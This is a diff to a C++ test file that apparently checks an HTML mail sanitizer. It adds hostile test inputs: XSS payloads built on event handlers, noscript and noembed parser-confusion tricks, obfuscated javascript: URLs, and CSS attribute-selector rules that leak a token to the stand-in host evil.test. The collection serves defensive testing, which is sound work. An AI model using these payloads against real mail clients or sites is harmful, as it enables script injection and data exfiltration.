@@ -45,6 +45,12 @@ const std::vector<std::string> kHostile = {
     "<img src=1 CID:logo1@example.com =\" onerror=alert(5) \">",
     "<img src=1 title='cid:logo1@example.com' =\" onerror=alert(5) \">",
     "<img alt=x src=cid:logo1@example.com title=\" onerror=alert(5) \">",
+    "<img src=cid:logo1@example.com\"onerror=alert(5)//>",
+    "<img src=cid:logo1@example.com'onerror=alert(5)//>",
+    "<img src=cid:logo1@example.com&#32;onerror=alert(5)>",
+    "<img src=\"cid:logo1@example.com&quot; onerror=alert(5) x=&quot;\">",
+    "<img src='cid:logo1@example.com&apos; onerror=alert(5) x=&apos;'>",
+    "<table background=cid:logo1@example.com><tr><td title=\" onmouseover=alert(5) \">x</td></tr></table>",
     // markup inside noscript, which a reader with scripting off parses
     "<noscript><textarea><img title=\"</textarea><img src=x onerror=alert(6)>\"></textarea></noscript>",
     "<noscript><style><img title=\"</style><img src=x onerror=alert(7)>\"></style></noscript>",
@@ -61,6 +67,11 @@ const std::vector<std::string> kHostile = {
     "<noscript><!--</noscript><img src=x onerror=alert(13)>--></noscript>",
     "<noembed><title></noembed><img src=x onerror=alert(13)></title></noembed>",
     "<noscript><noscript></noscript><img src=x onerror=alert(13)></noscript></noscript>",
+    "<noscript></NOSCRIPT ><img src=x onerror=alert(13)></noscript>",
+    "<noscript><template><style></noscript><img src=x onerror=alert(13)></style></template></noscript>",
+    "<noscript><a title=\"</noscript><img src=x onerror=alert(13)>\"></a></noscript>",
+    "<noscript><p><style>*{}</noscript><img src=x onerror=alert(13)></style></p></noscript>",
+    "<noembed><noscript><textarea></noembed><img src=x onerror=alert(13)></textarea></noscript></noembed>",
     // links that reach back or navigate the front end's window
     "<a href=\"http://evil.test/open\">open</a>",
     "<a\thref=\"http://evil.test/tab\">tab</a>",
@@ -97,6 +108,12 @@ const std::vector<std::string> kHostile = {
     "<style>img[ src *= 'RSSID=Q' i ]{background:url(http://evil.test/blocked/flag-Q)}</style>"
     "<img src=\"cid:logo1@example.com\" width=20 height=20>",
     "<style>:is(a)[href$=\"Q7kZ2mP9sLx4\"]{background:url(http://evil.test/blocked/end-Q)}</style>",
+    "<style>img[src*/**/=rssid=Q]{background:url(http://evil.test/blocked/split-Q)}</style>"
+    "<img src=\"cid:logo1@example.com\" width=20 height=20>",
+    "<style>img{&[src*=\"rssid=Q\"]{background:url(http://evil.test/blocked/nested-Q)}}</style>"
+    "<img src=\"cid:logo1@example.com\" width=20 height=20>",
+    "<style>@media all{input[value^=Q]~*{background:url(http://evil.test/blocked/media-Q)}}</style><p>x</p>",
+    "<style>input[value^=Q s]+div,input[value^=Q]~div{background:url(http://evil.test/blocked/sib-Q)}</style>",
     // what a mail leaves open swallows the page after it
     "<p>hi<textarea>",
     "<p>hi<title>",
@@ -115,6 +132,20 @@ const std::vector<std::string> kHostile = {
     "<details><summary>closed</summary>everything after this",
     "<b hidden>everything after this",
     "<font style=\"display:none\">everything after this",
+    "<strike hidden><tt style=\"display:none\">everything after this",
+    "<table hidden><tr><td>everything after this",
+    "<table style=\"display:none\"><tr><td>everything after this",
+    "<table><tr><td><a href=\"http://evil.test/cell\">everything after this",
+    // script schemes as a browser reads the value
+    "<a href=\"javascript&#58alert(14)\">x</a>",
+    "<a href=\"&#x01;javascript:alert(14)\">x</a>",
+    "<a href=\"\x01javascript:alert(14)\">x</a>",
+    "<a href=\"j&#x0a;avascript:alert(14)\">x</a>",
+    "<a href=\"javas&#99;ript:alert(14)\">x</a>",
+    "<a href=\"&#106avascript:alert(14)\">x</a>",
+    "<a href=\"jAvAsCrIpT&colon;alert(14)\">x</a>",
+    "<a href=\"java&Tab;script&#x3A;alert(14)\" target=_self>x</a>",
+    "<area shape=default href=\"javascript:alert(14)\">",
 };
 
 // Benign mails: their text, link targets and image alt texts must come
